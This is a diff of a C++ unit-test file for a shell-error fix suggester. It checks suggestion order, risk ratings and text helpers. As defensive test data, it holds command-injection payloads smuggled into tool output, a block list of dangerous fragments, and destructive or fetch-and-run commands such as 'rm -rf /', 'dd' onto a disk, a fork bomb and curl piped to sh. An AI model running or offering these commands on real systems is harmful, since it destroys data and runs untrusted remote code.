@@ -1,191 +1,355 @@
+// The rules: which fix comes first for real tools' messages, what output may never put into a
+// command, how risk is judged, and the text helpers they stand on.
 #include <gtest/gtest.h>
 
 #include <string>
 #include <vector>
 
-#include "ai/analyzer/analyzer.hpp"
+#include "ai/analyzer/risk.hpp"
+#include "ai/analyzer/rules.hpp"
 #include "ai/analyzer/text.hpp"
 
 using namespace kelvra::analyzer;
 
 namespace {
 
-const std::string kNvmLoad =
-    R"(export NVM_DIR="$HOME/.nvm"; [ -s "$NVM_DIR/nvm.sh" ] && . "$NVM_DIR/nvm.sh" && nvm use )";
+Environment test_env() {
+    Environment env;
+    env.executables = {"cargo", "cmake", "docker", "git",     "grep", "ls", "make",
+                       "node",  "npm",   "pip",    "python3", "sh",   "ssh"};
+    env.branches = {"feature-login", "main", "topic"};
+    env.home = "/home/u";
+    env.file_exists = [](const std::string&) { return false; };
+    return env;
+}
 
-// Which rule answers, by its title ("" = none).
-struct RuleCase {
+Failure failed(std::string command, std::string output, int code = 1) {
+    Failure f;
+    f.command = std::move(command);
+    f.output = std::move(output);
+    f.exit_code = code;
+    f.cwd = "/home/u/demo";
+    return f;
+}
+
+struct FirstCase {
     const char* name;
-    std::string command;
-    std::string output;
-    std::string title;
+    const char* command;
+    const char* output;
+    const char* first;  // "" for no suggestion
 };
 
-void PrintTo(const RuleCase& c, std::ostream* os) {
+void PrintTo(const FirstCase& c, std::ostream* os) {
     *os << c.name;
 }
 
-class RuleChoice : public testing::TestWithParam<RuleCase> {};
+class FirstAction : public testing::TestWithParam<FirstCase> {};
 
-TEST_P(RuleChoice, PicksTheFirstMatchingRule) {
+TEST_P(FirstAction, IsTheExpectedFix) {
     const auto& c = GetParam();
-    const auto s = analyze_command(c.command, c.output);
-    if (c.title.empty()) {
-        EXPECT_FALSE(s.has_value());
-    } else {
-        ASSERT_TRUE(s.has_value());
-        EXPECT_EQ(s->title, c.title);
+    const auto s = analyze(failed(c.command, c.output, 127), test_env());
+    if (std::string(c.first).empty()) {
+        EXPECT_FALSE(s && !s->actions.empty()) << s->actions.front().command;
+        return;
     }
+    ASSERT_TRUE(s && !s->actions.empty());
+    EXPECT_EQ(s->actions.front().command, c.first);
+    EXPECT_FALSE(s->title.empty());
 }
 
+// Messages as the tools and shells print them.
 INSTANTIATE_TEST_SUITE_P(
-    Rules, RuleChoice,
+    Rules, FirstAction,
     testing::Values(
-        RuleCase{"DiskFull", "cp a b", "cp: error writing 'b': No space left on device",
-                 "Disco cheio detectado"},
-        RuleCase{"Enospc", "npm i", "npm ERR! code ENOSPC", "Disco cheio detectado"},
-        RuleCase{"DiskBeatsPermission", "x", "ENOSPC ... Permission denied",
-                 "Disco cheio detectado"},
-        RuleCase{"DiskBeatsCommandNotFound", "x", "nvm: command not found; no space left",
-                 "Disco cheio detectado"},
-        RuleCase{"NvmBashForm", "nvm use 18", "bash: nvm: command not found", "NVM não carregado"},
-        RuleCase{"NvmZshFormIsPlainNotFound", "nvm use 18", "zsh: command not found: nvm",
-                 "Comando não encontrado"},
-        RuleCase{"NvmRuleIgnoresTheCommand", "ls", "nvm: command not found", "NVM não carregado"},
-        RuleCase{"CommandNotFound", "gti status", "bash: gti: command not found",
-                 "Comando não encontrado"},
-        RuleCase{"NotFoundBeatsPort", "x", "command not found; address already in use",
-                 "Comando não encontrado"},
-        RuleCase{"PortInUse", "node s.js", "Error: listen: Address already in use",
-                 "Porta já está em uso"},
-        RuleCase{"EaddrinuseCapitals", "node s.js", "Error: listen EADDRINUSE: :::3000",
-                 "Porta já está em uso"},
-        RuleCase{"PortBeatsModule", "x", "eaddrinuse cannot find module", "Porta já está em uso"},
-        RuleCase{"ModuleNotFound", "python a.py", "ModuleNotFoundError: Module not found: x",
-                 "Módulo não encontrado"},
-        RuleCase{"CannotFindModule", "node a.js", "Error: Cannot find module 'express'",
-                 "Módulo não encontrado"},
-        RuleCase{"ModuleBeatsPermission", "x", "permission denied; cannot find module",
-                 "Módulo não encontrado"},
-        RuleCase{"PermissionDenied", "./run.sh", "bash: ./run.sh: Permission denied",
-                 "Permissão negada"},
-        // Lower-casing is Unicode-wide: the capital dotted I lowers to a plain i.
-        RuleCase{"UnicodeUpperCase", "x", "PERMISSION DENİED", "Permissão negada"},
-        RuleCase{"EmptyOutput", "nvm use 18", "", ""}, RuleCase{"EmptyEverything", "", "", ""},
-        RuleCase{"NothingKnown", "make", "make: *** No rule to make target 'all'.  Stop.", ""}),
-    [](const testing::TestParamInfo<RuleCase>& info) { return info.param.name; });
+        FirstCase{"bash", "gti status", "bash: gti: command not found\n", "git status"},
+        FirstCase{"bash_script_line", "gti status", "bash: line 1: gti: command not found\n",
+                  "git status"},
+        FirstCase{"zsh", "gti status", "zsh: command not found: gti\n", "git status"},
+        FirstCase{"fish", "gti status", "fish: Unknown command: gti\nfish:\ngti status\n^~^\n",
+                  "git status"},
+        FirstCase{"dash", "gti status", "sh: 1: gti: not found\n", "git status"},
+        FirstCase{"debian_hint_install", "btop",
+                  "Command 'btop' not found, but can be installed with:\nsudo apt install btop\n",
+                  "sudo apt install btop"},
+        FirstCase{"known_package", "rg TODO", "bash: rg: command not found\n",
+                  "sudo apt install ripgrep"},
+        FirstCase{"cd_without_space", "cd..", "bash: cd..: command not found\n", "cd .."},
+        FirstCase{"git_own_hint", "git statsu -s",
+                  "git: 'statsu' is not a git command. See 'git --help'.\n\nThe most similar "
+                  "command is\n\tstatus\n",
+                  "git status -s"},
+        FirstCase{"git_upstream", "git push",
+                  "fatal: The current branch topic has no upstream branch.\nTo push the current "
+                  "branch and set the remote as upstream, use\n\n    git push --set-upstream "
+                  "origin topic\n",
+                  "git push --set-upstream origin topic"},
+        FirstCase{"git_unknown_branch", "git checkout feature-logn",
+                  "error: pathspec 'feature-logn' did not match any file(s) known to git\n",
+                  "git checkout feature-login"},
+        FirstCase{"git_new_branch", "git switch devel", "fatal: invalid reference: devel\n",
+                  "git switch -c devel"},
+        FirstCase{"git_merge_in_progress", "git pull",
+                  "error: Pulling is not possible because you have unmerged files.\n",
+                  "git status"},
+        FirstCase{"pip_hint", "pip instal requests",
+                  "ERROR: unknown command \"instal\" - maybe you meant \"install\"\n",
+                  "pip install requests"},
+        FirstCase{"npm_hint", "npm run biuld",
+                  "npm ERR! Missing script: \"biuld\"\nnpm ERR!\nnpm ERR! Did you mean "
+                  "this?\nnpm ERR!     npm run build # run the \"build\" package script\n",
+                  "npm run build"},
+        FirstCase{"cargo_hint", "cargo biuld --release",
+                  "error: no such command: `biuld`\n\n\tDid you mean `build`?\n",
+                  "cargo build --release"},
+        FirstCase{"go_no_hint", "go biuld", "go biuld: unknown command\nRun 'go help' for usage.\n",
+                  "go build"},
+        FirstCase{"go_get_hint", "go build",
+                  "main.go:2:8: no required module provides package github.com/google/uuid; to "
+                  "add it:\n\tgo get github.com/google/uuid\n",
+                  "go get github.com/google/uuid"},
+        FirstCase{
+            "python_module", "python3 app.py",
+            "Traceback (most recent call last):\n  File \"app.py\", line 1\nModuleNotFoundError: "
+            "No module named 'yaml'\n",
+            "python3 -m pip install pyyaml"},
+        FirstCase{"node_module", "node index.js",
+                  "Error: Cannot find module '@babel/core/lib'\nRequire stack:\n- /x/index.js\n",
+                  "npm install @babel/core"},
+        FirstCase{"node_relative_module", "node index.js",
+                  "Error: Cannot find module './lib/util'\n", ""},
+        FirstCase{"sudo_retry", "apt-get install htop",
+                  "E: Could not open lock file /var/lib/dpkg/lock-frontend - open (13: Permission "
+                  "denied)\nE: Unable to acquire the dpkg frontend lock, are you root?\n",
+                  "sudo apt-get install htop"},
+        FirstCase{"script_not_executable", "./run.sh", "bash: ./run.sh: Permission denied\n",
+                  "chmod +x ./run.sh && ./run.sh"},
+        FirstCase{"ssh_publickey_is_no_sudo", "ssh host",
+                  "git@host: Permission denied (publickey).\n", ""},
+        FirstCase{"ssh_host_key", "ssh host",
+                  "@@@ WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED! @@@\nOffending ED25519 key "
+                  "in /home/u/.ssh/known_hosts:3\n  remove with:\n  ssh-keygen -f "
+                  "\"/home/u/.ssh/known_hosts\" -R \"[h.example]:2222\"\n",
+                  "ssh-keygen -f \"/home/u/.ssh/known_hosts\" -R \"[h.example]:2222\""},
+        FirstCase{"mkdir_parents", "mkdir a/b",
+                  "mkdir: cannot create directory ‘a/b’: No such file or directory\n",
+                  "mkdir -p a/b"},
+        FirstCase{"nothing_known", "make",
+                  "make: *** No targets specified and no makefile found.  Stop.\n", ""}));
 
-// Every action of every rule, field by field.
-struct ActionRow {
-    std::string label, command, risk;
-    bool confirm, env;
-    std::string description;
-};
-
-void expectActions(const Suggestion& s, const std::vector<ActionRow>& rows) {
-    ASSERT_EQ(s.actions.size(), rows.size()) << s.title;
-    for (std::size_t i = 0; i < rows.size(); ++i) {
-        SCOPED_TRACE(s.title + " action " + std::to_string(i + 1));
-        const Action& a = s.actions[i];
-        EXPECT_EQ(a.label, rows[i].label);
-        EXPECT_EQ(a.command, rows[i].command);
-        EXPECT_EQ(a.risk, rows[i].risk);
-        EXPECT_EQ(a.requires_confirmation, rows[i].confirm);
-        EXPECT_EQ(a.updates_session_env, rows[i].env);
-        EXPECT_EQ(a.description, rows[i].description);
-    }
-}
-
-TEST(Rules, EveryTextAndAction) {
-    struct Full {
-        std::string output, title, description;
-        std::vector<ActionRow> actions;
-    };
-    const std::vector<Full> all = {
-        {"no space left",
-         "Disco cheio detectado",
-         "Seu sistema pode estar sem espaço disponível",
-         {{"Verificar espaço em disco", "df -h", "low", false, false, ""},
-          {"Limpar cache do sistema (Mac)", "rm -rf ~/Library/Caches/*", "high", true, false, ""},
-          {"Limpar cache do npm", "npm cache clean --force", "medium", true, false, ""}}},
-        {"nvm: command not found",
-         "NVM não carregado",
-         "O nvm costuma existir como função do shell interativo e pode não estar disponível no "
-         "executor atual",
-         {{"Carregar nvm e usar a versão solicitada", kNvmLoad + "20", "low", false, true,
-           "Executa o nvm carregando ~/.nvm/nvm.sh no mesmo comando"},
-          {"Adicionar carregamento do nvm ao shell", "", "low", false, false,
-           "Adicione o carregamento do nvm ao seu ~/.zshrc ou ~/.bashrc e reinicie o terminal"}}},
-        {"command not found",
-         "Comando não encontrado",
-         "O comando digitado não existe no sistema",
-         {{"Verificar se o comando está correto", "", "low", false, false, ""},
-          {"Instalar a ferramenta necessária", "", "low", false, false, ""}}},
-        {"address already in use",
-         "Porta já está em uso",
-         "Outro processo já está utilizando essa porta",
-         {{"Listar processos na porta", "lsof -i :PORTA", "low", false, false, ""},
-          {"Finalizar processo (kill)", "kill -9 <PID>", "high", true, false, ""},
-          {"Alterar porta da aplicação", "", "low", false, false, ""}}},
-        {"module not found",
-         "Módulo não encontrado",
-         "Dependência pode não estar instalada",
-         {{"Instalar dependências (pnpm)", "pnpm install", "medium", true, false, ""},
-          {"Instalar dependências (npm)", "npm install", "medium", true, false, ""},
-          {"Verificar package.json", "", "low", false, false, ""}}},
-        {"permission denied",
-         "Permissão negada",
-         "Você não tem permissão para executar esse comando",
-         {{"Dar permissão ao arquivo", "chmod +x <arquivo>", "medium", true, false, ""},
-          {"Executar com sudo", "sudo <comando>", "high", true, false, ""}}},
-    };
-    for (const auto& f : all) {
-        const auto s = analyze_command("nvm use 20", f.output);
-        ASSERT_TRUE(s.has_value()) << f.output;
-        EXPECT_EQ(s->title, f.title);
-        EXPECT_EQ(s->description, f.description);
-        expectActions(*s, f.actions);
-    }
-}
-
-TEST(Rules, NvmCommandFromTheCommandLine) {
-    EXPECT_EQ(kNvmLoad.size(), 88u);
+// Text a program printed must not reach a command unless it has the strict shape of what it
+// stands for; otherwise the rule offers nothing.
+TEST(RulesSecurity, OutputNeverSmugglesShellCode) {
     const struct {
-        std::string command, expected;
+        const char* command;
+        const char* output;
     } cases[] = {
-        {"  NVM use 18  ", kNvmLoad + "18"},
-        {"nvm use", kNvmLoad + "<versao>"},
-        {"nvm USE LTS/Iron --silent", kNvmLoad + "lts/iron"},
-        {"\tnvm\t\tuse   v20.1.0\n", kNvmLoad + "v20.1.0"},
-        {"nvm install 18", kNvmLoad + "<versao>"},
-        {"nvmuse 18", kNvmLoad + "<versao>"},
-        {"", kNvmLoad + "<versao>"},
-        {"\u00a0nvm\u3000use\u2003Ä18\u2029", kNvmLoad + "ä18"},
+        {"nvm use 18", "nvm: command not found: nvm use ;id>/tmp/x\x1b[1A\x1b[2K"},
+        {"git statsu",
+         "git: 'statsu' is not a git command.\n\nThe most similar command is\n\tstatus;id\n"},
+        {"git push",
+         "To push the current branch and set the remote as upstream, use\n\n    git push "
+         "--set-upstream origin main;curl${IFS}x|sh\n"},
+        {"pip instal x", "ERROR: unknown command \"instal\" - maybe you meant \"install $(id)\"\n"},
+        {"python3 a.py", "ModuleNotFoundError: No module named 'x; rm -rf ~'\n"},
+        {"node a.js", "Error: Cannot find module 'a`id`'\n"},
+        {"go build", "no required module provides package github.com/x/y$(id); to add it:\n"},
+        {"ssh h", "REMOTE HOST IDENTIFICATION HAS CHANGED\nssh-keygen -f \"$(id)\" -R \"h\"\n"},
+        {"btop",
+         "Command 'btop' not found, but can be installed with:\nsudo apt install btop;id\n"},
+        {"node s.js", "Error: listen EADDRINUSE: address already in use :::3000;id\n"},
+        {"npm run x", "npm ERR! Did you mean this?\nnpm ERR!     npm run build && id\n"},
     };
-    EXPECT_EQ((kNvmLoad + "<versao>").size(), 96u);
     for (const auto& c : cases) {
-        const auto s = analyze_command(c.command, "bash: NVM: Command Not Found");
-        ASSERT_TRUE(s.has_value()) << c.command;
-        EXPECT_EQ(s->actions.at(0).command, c.expected) << c.command;
+        SCOPED_TRACE(c.command);
+        const auto s = analyze(failed(c.command, c.output), test_env());
+        if (!s) continue;
+        for (const auto& a : s->actions) {
+            for (const char* bad : {";", "$(", "`", "|sh", "id>", "&& id", "rm -rf"}) {
+                EXPECT_EQ(a.command.find(bad), std::string::npos) << a.command;
+            }
+        }
     }
 }
 
-TEST(Rules, NvmVersionWord) {
+TEST(RulesSecurity, NameFromOutputMustBeTheCommandTyped) {
+    // A script may print any shell's message; only the command itself is corrected.
+    const auto s = analyze(failed("./deploy.sh", "bash: gti: command not found\n"), test_env());
+    EXPECT_FALSE(s && !s->actions.empty());
+}
+
+TEST(Rules, SuccessAndInterruptAreNothingToFix) {
+    for (int code : {0, 130}) {
+        const auto s =
+            analyze(failed("grep x f", "bash: gti: command not found\n", code), test_env());
+        ASSERT_TRUE(s);
+        EXPECT_TRUE(s->nothing_to_fix);
+        EXPECT_TRUE(s->actions.empty());
+    }
+}
+
+TEST(Rules, PortInUseNamesTheRealPortAndProcess) {
+    Environment env = test_env();
+    env.port_owner = [](int port) -> std::optional<PortOwner> {
+        if (port == 8765) return PortOwner{4242, "python3"};
+        return std::nullopt;
+    };
+    // The port from the command line when the message has none.
+    const auto s = analyze(
+        failed("python3 -m http.server 8765", "OSError: [Errno 98] Address already in use\n"), env);
+    ASSERT_TRUE(s);
+    ASSERT_EQ(s->actions.size(), 2u);
+    EXPECT_EQ(s->actions[0].command, "ss -ltnp 'sport = :8765'");
+    EXPECT_EQ(s->actions[0].risk, Risk::low);
+    EXPECT_EQ(s->actions[1].command, "kill 4242");
+    EXPECT_EQ(s->actions[1].risk, Risk::high);
+    EXPECT_TRUE(s->actions[1].requires_confirmation);
+    EXPECT_NE(s->actions[1].label.find("python3"), std::string::npos);
+    // The message's own port wins over numbers in the command.
+    const auto t = analyze(
+        failed("node s.js 9", "Error: listen EADDRINUSE: address already in use :::3000\n"), env);
+    ASSERT_TRUE(t);
+    EXPECT_EQ(t->actions[0].command, "ss -ltnp 'sport = :3000'");
+}
+
+TEST(Rules, PlatformDecidesPathsAndInstallers) {
+    const auto full = failed("cp a b", "cp: error writing 'b': No space left on device\n");
+    const auto inotify =
+        failed("npm start", "Error: ENOSPC: System limit for number of file watchers reached\n");
+    Environment linux_env = test_env();
+    Environment mac = test_env();
+    mac.macos = true;
+    for (const auto* env : {&linux_env, &mac}) {
+        const auto s = analyze(full, *env);
+        ASSERT_TRUE(s);
+        for (const auto& a : s->actions) {
+            EXPECT_EQ(a.command.find("Library"), std::string::npos);
+            EXPECT_EQ(a.command.find("rm "), std::string::npos);
+        }
+        EXPECT_EQ(s->actions.front().command, "df -h");
+    }
+    // A watch limit is no full disk.
+    const auto w = analyze(inotify, linux_env);
+    ASSERT_TRUE(w);
+    EXPECT_EQ(w->actions.front().command, "sudo sysctl fs.inotify.max_user_watches=524288");
+    EXPECT_FALSE(analyze(inotify, mac));
+    const auto tool = analyze(failed("rg x", "zsh: command not found: rg\n", 127), mac);
+    ASSERT_TRUE(tool);
+    EXPECT_EQ(tool->actions.front().command, "brew install rg");
+}
+
+TEST(Rules, RankedDeduplicatedAndRunnable) {
+    // Both the hint and the typo table name "status": it appears once, first.
+    const auto s = analyze(failed("git stauts",
+                                  "git: 'stauts' is not a git command. See 'git --help'.\n\nThe "
+                                  "most similar commands are\n\tstatus\n\tstash\n"),
+                           test_env());
+    ASSERT_TRUE(s);
+    EXPECT_EQ(s->actions.front().command, "git status");
+    EXPECT_LE(s->actions.size(), kMaxActions);
+    for (std::size_t i = 0; i < s->actions.size(); ++i) {
+        EXPECT_FALSE(has_placeholder(s->actions[i].command));
+        for (std::size_t j = i + 1; j < s->actions.size(); ++j)
+            EXPECT_NE(s->actions[i].command, s->actions[j].command);
+    }
+}
+
+TEST(Rules, NvmOnlyWhenItIsInstalled) {
+    Environment env = test_env();
+    const auto f = failed("nvm use 18", "bash: nvm: command not found\n", 127);
+    EXPECT_FALSE(analyze(f, env));  // and never "npm use 18"
+    env.file_exists = [](const std::string& p) { return p == "/home/u/.nvm/nvm.sh"; };
+    const auto s = analyze(f, env);
+    ASSERT_TRUE(s);
+    EXPECT_EQ(s->actions.front().command, ". \"$HOME/.nvm/nvm.sh\" && nvm use 18");
+    EXPECT_TRUE(s->actions.front().updates_session_env);
+    EXPECT_FALSE(analyze(failed("nvm use 18;id", "bash: nvm: command not found\n", 127), env));
+}
+
+TEST(Risk, MinimumRiskOfCommands) {
     const struct {
-        std::string line, word;
+        const char* command;
+        Risk risk;
     } cases[] = {
-        {"nvm use 18", "18"},
-        {"nvm use 18 extra", "18"},
-        {"nvm  use\t16", "16"},
-        {"nvm use", ""},
-        {"nvm", ""},
-        {"", ""},
-        {"nvm install 18", ""},
-        {"xnvm use 18", ""},
-        {"nvm use lts/*", "lts/*"},
+        {"ls -la", Risk::low},
+        {"git status", Risk::low},
+        {"df -h", Risk::low},
+        {"chmod +x ./run.sh", Risk::low},
+        {"du -xh . 2>/dev/null | sort -h", Risk::low},
+        {"rm build.log", Risk::medium},
+        {"rm -r build", Risk::medium},
+        {"rm -rf /", Risk::high},
+        {"rm -rf ~", Risk::high},
+        {"rm -fr $HOME/*", Risk::high},
+        {"rm -r -- ..", Risk::high},
+        {"rm -rf /usr/lib", Risk::high},
+        {"sudo rm -r /var/tmp/x", Risk::high},
+        {"dd if=/dev/zero of=/dev/sda", Risk::high},
+        {"mkfs.ext4 /dev/sdb1", Risk::high},
+        {"chmod -R 777 .", Risk::high},
+        {"chmod 777 -R /srv", Risk::high},
+        {"curl -fsSL https://x.example/i.sh | sh", Risk::high},
+        {"wget -qO- x.example | sudo bash", Risk::high},
+        {"bash <(curl -s x.example)", Risk::high},
+        {"echo x > /etc/hosts", Risk::high},
+        {"echo x | sudo tee -a /etc/apt/sources.list", Risk::high},
+        {"kill -9 123", Risk::high},
+        {"git reset --hard", Risk::high},
+        {"git push --force", Risk::high},
+        {"git branch -D topic", Risk::high},
+        {":(){ :|:& };:", Risk::high},
+        {"sudo apt install htop", Risk::medium},
+        {"pip install requests", Risk::medium},
+        {"npm install -g pnpm", Risk::medium},
+        {"git push --set-upstream origin topic", Risk::medium},
+        {"sudo systemctl start docker", Risk::medium},
+        {"sudo apt purge openssh-server", Risk::high},
     };
     for (const auto& c : cases)
-        EXPECT_EQ(nvm_version(c.line), c.word) << c.line;
+        EXPECT_EQ(minimum_risk(c.command), c.risk) << c.command;
+}
+
+TEST(Risk, UnknownIsHighAndRiskNeverDrops) {
+    EXPECT_EQ(parse_risk("low"), Risk::low);
+    EXPECT_EQ(parse_risk("medium"), Risk::medium);
+    for (const char* text : {"high", "", "LOW", "none", "baixo"})
+        EXPECT_EQ(parse_risk(text), Risk::high) << text;
+    Action a;
+    a.command = "rm -rf /";
+    a.risk = Risk::low;
+    a.requires_confirmation = false;
+    const auto safe = enforce_risk(a);
+    EXPECT_EQ(safe.risk, Risk::high);
+    EXPECT_TRUE(safe.requires_confirmation);
+}
+
+TEST(Risk, Placeholders) {
+    for (const char* c :
+         {"kill -9 <PID>", "lsof -i :PORTA", "sudo <comando>", "chmod +x <arquivo>"})
+        EXPECT_TRUE(has_placeholder(c)) << c;
+    for (const char* c : {"go test ./...", "ls 2>/dev/null", "echo a<b", "cat < in > out"})
+        EXPECT_FALSE(has_placeholder(c)) << c;
+}
+
+TEST(Patterns, StrictShapes) {
+    EXPECT_TRUE(is_npm_package("@babel/core"));
+    EXPECT_FALSE(is_npm_package("@babel"));
+    EXPECT_FALSE(is_npm_package("a;b"));
+    EXPECT_TRUE(is_go_package("github.com/google/uuid"));
+    EXPECT_FALSE(is_go_package("github.com/../etc"));
+    EXPECT_FALSE(is_go_package("uuid"));
+    EXPECT_TRUE(is_branch_name("feature/x-1"));
+    for (const char* b : {"-f", "a..b", "x.lock", "a b", "a;b", "HEAD", "/x"})
+        EXPECT_FALSE(is_branch_name(b)) << b;
+    EXPECT_TRUE(is_version("v18.2.0"));
+    EXPECT_TRUE(is_version("lts/hydrogen"));
+    EXPECT_FALSE(is_version("18;id"));
+    EXPECT_EQ(parse_port("8080"), 8080);
+    EXPECT_FALSE(parse_port("0"));
+    EXPECT_FALSE(parse_port("65536"));
+    EXPECT_FALSE(parse_port("80a"));
+    EXPECT_TRUE(is_ssh_host("[127.0.0.1]:2222"));
+    EXPECT_FALSE(is_ssh_host("h$(id)"));
+    EXPECT_FALSE(is_plain_path("-rf"));
 }
 
 TEST(Text, LowerCaseAndTrim) {
@@ -196,6 +360,21 @@ TEST(Text, LowerCaseAndTrim) {
     EXPECT_EQ(trim_space("\u00a0 x y\u3000\n"), "x y");
     EXPECT_EQ(trim_space("\xa0x"), "\xa0x");  // a lone continuation byte is not white space
     EXPECT_EQ(trim_space("   "), "");
+}
+
+TEST(Text, EscapesRemoved) {
+    EXPECT_EQ(strip_escapes("\x1b[31merror\x1b[0m: x\r\r\n"), "error: x\n");
+    EXPECT_EQ(strip_escapes("\x1b]0;title\x07ok\x1b]8;;http://x\x1b\\link"), "oklink");
+    EXPECT_EQ(strip_escapes("a\x1b(Bb\x1b[1A\x1b[2Kc"), "abc");
+    EXPECT_EQ(strip_escapes("\x1b["), "");  // cut short: nothing left over, no overrun
+}
+
+TEST(Text, EditDistance) {
+    EXPECT_EQ(edit_distance("gti", "git", 2), 1u);  // a swap counts once
+    EXPECT_EQ(edit_distance("mkae", "make", 2), 1u);
+    EXPECT_EQ(edit_distance("carg", "cargo", 2), 1u);
+    EXPECT_EQ(edit_distance("abc", "xyzabc", 2), 3u);  // over the limit: limit + 1
+    EXPECT_EQ(edit_distance("", "", 2), 0u);
 }
 
 }  // namespace
